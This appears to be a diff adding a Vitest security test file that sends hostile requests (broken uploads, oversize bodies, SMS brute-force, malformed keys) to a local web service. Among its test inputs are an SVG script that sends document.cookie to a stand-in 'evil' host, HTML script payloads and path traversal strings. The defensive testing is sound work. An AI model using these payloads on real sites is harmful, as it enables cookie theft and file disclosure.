@@ -1,0 +1,288 @@
+// @vitest-environment node
+// Hostile requests against the running local services (the server process the browser tests and
+// `npm run serve` use): each is answered with an envelope or the right status, and the process
+// serves the next request.
+import { describe, it, expect, beforeAll, afterAll } from 'vitest'
+import { spawn, type ChildProcess } from 'node:child_process'
+import { mkdtempSync, readFileSync, existsSync } from 'node:fs'
+import { tmpdir } from 'node:os'
+import { join } from 'node:path'
+
+interface Stand {
+  base: string
+  child: ChildProcess
+}
+
+/** Starts local-services/serve.ts on a free port, with or without the test-only endpoints. */
+function start(testEndpoints: boolean): Promise<Stand> {
+  const env = { ...process.env }
+  if (testEndpoints) env.LOCAL_SERVICES_TEST_ENDPOINTS = '1'
+  else delete env.LOCAL_SERVICES_TEST_ENDPOINTS
+  const dist = mkdtempSync(join(tmpdir(), 'no-dist-'))
+  const child = spawn(process.execPath, ['--import', 'tsx', 'local-services/serve.ts', '--port', '0', '--dist', dist], {
+    env,
+    stdio: ['ignore', 'pipe', 'pipe'],
+  })
+  // the process's own complaints stay readable when a case fails
+  child.stderr!.on('data', (chunk: Buffer) => process.stderr.write(chunk))
+  return new Promise((resolve, reject) => {
+    let out = ''
+    child.stdout!.on('data', (chunk: Buffer) => {
+      out += chunk.toString()
+      const match = out.match(/on (http:\/\/[\d.]+:\d+)\//)
+      if (match) resolve({ base: match[1], child })
+    })
+    child.on('exit', (code) => reject(new Error(`the local services exited with ${code}`)))
+  })
+}
+
+let stand: Stand
+let bare: Stand
+
+beforeAll(async () => {
+  ;[stand, bare] = await Promise.all([start(true), start(false)])
+}, 30_000)
+afterAll(() => {
+  stand?.child.kill()
+  bare?.child.kill()
+})
+
+const FORM = { 'Content-Type': 'application/x-www-form-urlencoded;charset=UTF-8' }
+
+function post(path: string, body: BodyInit | Buffer = '', headers: Record<string, string> = FORM, on = stand): Promise<Response> {
+  return fetch(on.base + path, { method: 'POST', body: body as BodyInit, headers, duplex: 'half' } as RequestInit)
+}
+
+const form = (fields: Record<string, string>) => new URLSearchParams(fields).toString()
+
+/** The session cookies of a fresh sign-in, as a device would send them. */
+async function signedIn(account: string, password = account + '123'): Promise<string> {
+  const reply = await post('/app-user/login/login', form({ account, password }))
+  return reply.headers.getSetCookie().map((c) => c.split(';')[0]).join('; ')
+}
+
+const asUser = (cookie: string, headers: Record<string, string> = FORM) => ({ ...headers, cookie })
+
+async function smsCode(phone: string): Promise<string> {
+  await post(`/app-user/register/postSmsCode?phone=${phone}`)
+  return (await (await post(`/__test/sms?phone=${phone}`)).json()).data
+}
+
+async function passTime(ms: number): Promise<void> {
+  await post('/__test/clock', JSON.stringify({ ms }), { 'Content-Type': 'application/json' })
+}
+
+const PNG = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a])
+
+/** A multipart body by hand: parts of (field, file name, declared type, bytes); `closed` false drops the last boundary. */
+function multipart(parts: Array<[string, string, string, Buffer | string]>, closed = true): { body: Buffer; type: string } {
+  const boundary = '----hostile' + Math.random().toString(16).slice(2)
+  const chunks: Buffer[] = []
+  for (const [field, filename, type, data] of parts) {
+    chunks.push(Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="${field}"; filename="${filename}"\r\nContent-Type: ${type}\r\n\r\n`))
+    chunks.push(Buffer.isBuffer(data) ? data : Buffer.from(data))
+    chunks.push(Buffer.from('\r\n'))
+  }
+  if (closed) chunks.push(Buffer.from(`--${boundary}--\r\n`))
+  return { body: Buffer.concat(chunks), type: `multipart/form-data; boundary=${boundary}` }
+}
+
+async function upload(parts: Array<[string, string, string, Buffer | string]>, cookie = '', closed = true): Promise<Response> {
+  const { body, type } = multipart(parts, closed)
+  return post('/app-user/fileMng/uploadImg', body, cookie ? asUser(cookie, { 'Content-Type': type }) : { 'Content-Type': type })
+}
+
+const BIG = Buffer.alloc(21 * 1024 * 1024, 0x41)
+const SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil/?" + document.cookie)</script></svg>'
+
+/** Registers with a fresh code; the phone is new each time so only the account decides. */
+let nextPhone = 13900000100
+async function register(fields: string | Record<string, string>): Promise<Response> {
+  const phone = String(nextPhone++)
+  const code = await smsCode(phone)
+  const base = form({ phone, roleId: '1', smsCode: code, password: 'secret66' })
+  return post('/app-user/register/registerOwner', `${typeof fields === 'string' ? fields : form(fields)}&${base}`)
+}
+
+/** A second device signed in to the owner, and whether it still is after `act` on the first. */
+async function secondDeviceAfter(act: (first: string) => Promise<unknown>): Promise<Response> {
+  const first = await signedIn('owner')
+  const second = await signedIn('owner')
+  await act(first)
+  return post('/app-user/user/queryUser', '', asUser(second))
+}
+
+/** The supplier saves its shop under a name; the other fields are good. */
+async function saveShop(shopName: string): Promise<Response> {
+  const shop = { shopName, logoImg: '/resource/oss/profiles/shop-logo.svg', shopSalePhone: '0757123', shopProvince: '广东省', shopCity: '佛山市', shopCounty: '禅城区', shopDetailAddress: '路 1 号' }
+  return post('/app-user/shop/saveShop', form(shop), asUser(await signedIn('supplier')))
+}
+
+type Case = [name: string, send: () => Promise<Response>, status: number, reply: Record<string, unknown>]
+
+const refused = (resultMsg: string) => ({ isSuccess: false, resultMsg })
+const NOT_SIGNED_IN = refused('当前未登录！')
+const NOT_PLAIN = refused('请求参数格式不正确')
+const NOT_A_PICTURE = refused('只能上传图片（PNG、JPEG、GIF或WebP）')
+
+const cases: Case[] = [
+  // 1. broken uploads
+  ['an upload without its closing boundary, signed out', () => upload([['img', 'a.png', 'image/png', PNG]], '', false), 200, NOT_SIGNED_IN],
+  ['an upload without its closing boundary', async () => upload([['img', 'a.png', 'image/png', PNG]], await signedIn('owner'), false), 200, refused('上传内容不完整，请重新上传')],
+  ['a multipart body without a boundary', async () => post('/app-user/fileMng/uploadImg', 'x', asUser(await signedIn('owner'), { 'Content-Type': 'multipart/form-data' })), 200, refused('上传内容不完整，请重新上传')],
+  // 2. what is not a picture by its bytes
+  ['an SVG with a script', async () => upload([['img', 'a.svg', 'image/svg+xml', SVG]], await signedIn('owner')), 200, NOT_A_PICTURE],
+  ['an SVG declared a PNG', async () => upload([['img', 'a.png', 'image/png', SVG]], await signedIn('owner')), 200, NOT_A_PICTURE],
+  ['an HTML page declared a PNG', async () => upload([['img', 'a.png', 'image/png', '<html><script>alert(1)</script></html>']], await signedIn('owner')), 200, NOT_A_PICTURE],
+  ['a text among pictures', async () => upload([['img_0', 'a.png', 'image/png', PNG], ['img_1', 'b.png', 'image/png', 'hello']], await signedIn('owner')), 200, NOT_A_PICTURE],
+  // 3. over the limit, or signed out
+  ['a picture over the size limit', async () => upload([['img', 'a.png', 'image/png', Buffer.concat([PNG, BIG])]], await signedIn('owner')), 200, refused('图片大小不能超过20M')],
+  ['a picture while signed out', () => upload([['img', 'a.png', 'image/png', PNG]]), 200, NOT_SIGNED_IN],
+  ['ten pictures at once', async () => upload(Array.from({ length: 10 }, (_, i) => [`img_${i}`, 'a.png', 'image/png', PNG] as [string, string, string, Buffer]), await signedIn('owner')), 200, refused('一次最多上传9张图片')],
+  // 4. SMS codes
+  [
+    'the right code after 5 wrong ones',
+    async () => {
+      const code = await smsCode('13800000001')
+      for (const wrong of ['000000', '111111', '222222', '333333', '444444']) await post('/app-user/user/checkPhone', form({ phone: '13800000001', smsCode: wrong }))
+      return post('/app-user/user/checkPhone', form({ phone: '13800000001', smsCode: code }))
+    },
+    200,
+    refused('验证码错误'),
+  ],
+  [
+    'the right code after 10 minutes',
+    async () => {
+      const code = await smsCode('13800000001')
+      await passTime(10 * 60 * 1000 + 1000)
+      return post('/app-user/user/checkPhone', form({ phone: '13800000001', smsCode: code }))
+    },
+    200,
+    refused('验证码错误'),
+  ],
+  [
+    'a second code within a minute, in a burst of 30',
+    async () => {
+      const replies = await Promise.all(Array.from({ length: 30 }, () => post('/app-user/register/postSmsCode?phone=13800000005')))
+      const sent = (await Promise.all(replies.map((r) => r.json()))).filter((r) => r.isSuccess)
+      expect(sent).toHaveLength(1)
+      return post('/app-user/register/postSmsCode?phone=13800000005')
+    },
+    200,
+    { isSuccess: false, resultMsg: expect.stringMatching(/^验证码发送过于频繁，请\d+秒后再试$/) },
+  ],
+  // 5. sessions of an account whose password changed, or which is gone
+  ['a second device after a password change', () => secondDeviceAfter((first) => post('/app-user/user/updatePassword', form({ oldPassword: 'owner123', newPassword: 'changed1' }), asUser(first))), 200, NOT_SIGNED_IN],
+  [
+    'a second device after a password retrieval',
+    () =>
+      secondDeviceAfter(async () => {
+        const check = await post('/app-user/user/checkPhone', form({ phone: '13800000001', smsCode: await smsCode('13800000001') }))
+        const ticket = check.headers.getSetCookie().map((c) => c.split(';')[0]).join('; ')
+        await post('/app-user/user/retrievePassword', form({ account: 'owner', newPassword: 'found123' }), asUser(ticket))
+      }),
+    200,
+    NOT_SIGNED_IN,
+  ],
+  ['a second device after a cancellation', () => secondDeviceAfter((first) => post('/app-user/user/cancelAccount', '', asUser(first))), 200, NOT_SIGNED_IN],
+  // 6. values that are not one plain text, or too long for their field
+  ['an account of 10,000 characters', () => register({ account: 'a'.repeat(10_000) }), 200, refused('请求参数过长，每项不能超过4000个字')],
+  ['an account of 33 characters', () => register({ account: 'a'.repeat(33) }), 200, refused('账号不能超过32个字符')],
+  ['an account of blanks', () => register({ account: '   ' }), 200, refused('账号不能为空')],
+  ['an account with a trailing blank', () => register({ account: 'owner ' }), 200, refused('账号首尾不能有空格')],
+  ['an account with a zero-width character', () => register({ account: 'own\u200ber' }), 200, refused('账号不能含有控制字符或不可见字符')],
+  ['an account with a NUL', () => register({ account: 'own\u0000er' }), 200, refused('账号不能含有控制字符或不可见字符')],
+  ['an account with a line break', () => register({ account: 'own\ner' }), 200, refused('账号不能含有控制字符或不可见字符')],
+  ['an account with an ideographic space', () => register({ account: '林\u3000业主' }), 200, refused('账号不能含有控制字符或不可见字符')],
+  ['a nested account key', () => register('account%5Ba%5D=1'), 200, NOT_PLAIN],
+  ['a dotted account key', () => register('account.a=1'), 200, NOT_PLAIN],
+  ['a nested nickname key', async () => post('/app-user/user/updateUserName', 'userName%5Bx%5D=1', asUser(await signedIn('owner'))), 200, NOT_PLAIN],
+  ['a repeated nickname key', async () => post('/app-user/user/updateUserName', 'userName=a&userName=b', asUser(await signedIn('owner'))), 200, NOT_PLAIN],
+  ['a repeated query key', () => post('/app-user/register/postSmsCode?phone=13800000006&phone=13800000007'), 200, NOT_PLAIN],
+  ['a nickname of 21 characters', async () => post('/app-user/user/updateUserName', form({ userName: '林'.repeat(21) }), asUser(await signedIn('owner'))), 200, refused('昵称不能超过20个字')],
+  ['a nested JSON value', async () => post('/app-user/user/updateUserName', JSON.stringify({ userName: { x: 1 } }), asUser(await signedIn('owner'), { 'Content-Type': 'application/json' })), 200, NOT_PLAIN],
+  ['a shop name of 10,000 characters', () => saveShop('店'.repeat(10_000)), 200, refused('请求参数过长，每项不能超过4000个字')],
+  ['a shop name of 31 characters', () => saveShop('店'.repeat(31)), 200, refused('商铺名称不能超过30个字')],
+  ['a repeated shop name on a call that sends lists', async () => post('/app-user/shop/saveShop', 'shopName=a&shopName=b&logoImg=x', asUser(await signedIn('supplier'))), 200, NOT_PLAIN],
+  // 7. another app's cookie that does not decode
+  ['a sign-in beside a malformed cookie', () => post('/app-user/login/login', form({ account: 'owner', password: 'owner123' }), { ...FORM, cookie: 'x=%E0%A4%A; theme=dark' }), 200, { isSuccess: true, resultMsg: '登录成功', data: { user: expect.objectContaining({ account: 'owner' }) } }],
+  // 8. bodies over the limit
+  ['a form body over the limit', () => post('/app-user/login/login', 'account=' + 'a'.repeat(2 * 1024 * 1024)), 413, refused('请求内容过长')],
+  [
+    'a streamed form body over the limit (no length given)',
+    () =>
+      post(
+        '/app-user/login/login',
+        new ReadableStream({
+          start(controller) {
+            for (let i = 0; i < 40; i++) controller.enqueue(new Uint8Array(64 * 1024).fill(0x61))
+            controller.close()
+          },
+        }) as unknown as BodyInit,
+      ),
+    413,
+    refused('请求内容过长'),
+  ],
+  // 9. test-only endpoints where they are off
+  ...(['reset', 'account-patch', 'payPassword', 'user?account=owner', 'sms?phone=13800000001', 'clock'] as const).map(
+    (name): Case => [`/__test/${name} without the test setting`, () => post(`/__test/${name}`, form({ account: 'owner', password: '111111' }), FORM, bare), 404, { isSuccess: false }],
+  ),
+]
+
+async function serving(on: Stand): Promise<void> {
+  expect(on.child.exitCode, 'the process is still running').toBeNull()
+  const reply = await (await post('/app-user/addressUtil/selectCities', form({ city: '杭' }), FORM, on)).json()
+  expect(reply).toEqual({ isSuccess: true, resultMsg: '操作成功', data: [{ city: '杭州' }] })
+}
+
+describe('hostile requests', () => {
+  it.each(cases)('%s', async (_name, send, status, reply) => {
+    await post('/__test/reset')
+    const response = await send()
+    expect(response.status).toBe(status)
+    expect(response.headers.get('content-type')).toMatch(/^application\/json/)
+    expect(await response.json()).toMatchObject({ data: null, ...reply })
+    await serving(stand)
+    await serving(bare)
+  }, 30_000)
+
+  it('keeps nothing of refused uploads: memory stays near where it was', async () => {
+    const status = `/proc/${stand.child.pid}/status`
+    if (!existsSync(status)) return
+    const rss = () => Number(readFileSync(status, 'utf8').match(/VmRSS:\s+(\d+)/)![1]) / 1024
+    const cookie = await signedIn('owner')
+    const big = multipart([['img', 'a.png', 'image/png', Buffer.concat([PNG, BIG])]])
+    // one round first, so the server's buffers and caches have their working size
+    await post('/app-user/fileMng/uploadImg', big.body, asUser(cookie, { 'Content-Type': big.type }))
+    const before = rss()
+    for (let i = 0; i < 5; i++) {
+      await post('/app-user/fileMng/uploadImg', big.body, asUser(cookie, { 'Content-Type': big.type }))
+      await post('/app-user/fileMng/uploadImg', big.body, { 'Content-Type': big.type })
+    }
+    // ten refused 21 MB uploads held in memory would be over 200 MB
+    expect(rss() - before).toBeLessThan(100)
+    await serving(stand)
+  }, 90_000)
+})
+
+describe('the file store', () => {
+  it('serves an accepted picture by its own kind, and nothing it serves can run', async () => {
+    await post('/__test/reset')
+    // a PNG head with a page behind it: a picture by its bytes, never a page
+    const reply = await (await upload([['img', 'a.html', 'text/html', Buffer.concat([PNG, Buffer.from('<script>alert(1)</script>')])]], await signedIn('owner'))).json()
+    expect(reply).toMatchObject({ isSuccess: true, data: [expect.stringMatching(/\.png$/)] })
+    for (const path of [reply.data[0], 'profiles/shop-logo.svg']) {
+      const file = await fetch(`${stand.base}/resource/oss/${path}`)
+      expect(file.status).toBe(200)
+      expect(file.headers.get('x-content-type-options')).toBe('nosniff')
+      expect(file.headers.get('content-security-policy')).toMatch(/default-src 'none'.*sandbox/)
+    }
+    expect((await fetch(`${stand.base}/resource/oss/${reply.data[0]}`)).headers.get('content-type')).toBe('image/png')
+  })
+
+  it('answers a name it does not hold, or one outside its folder, with 404', async () => {
+    for (const path of ['nope.png', '..%2F..%2Fpackage.json', '%E0%A4%A', '..%2Fcore.ts']) {
+      expect((await fetch(`${stand.base}/resource/oss/${path}`)).status).toBe(404)
+    }
+  })
+})
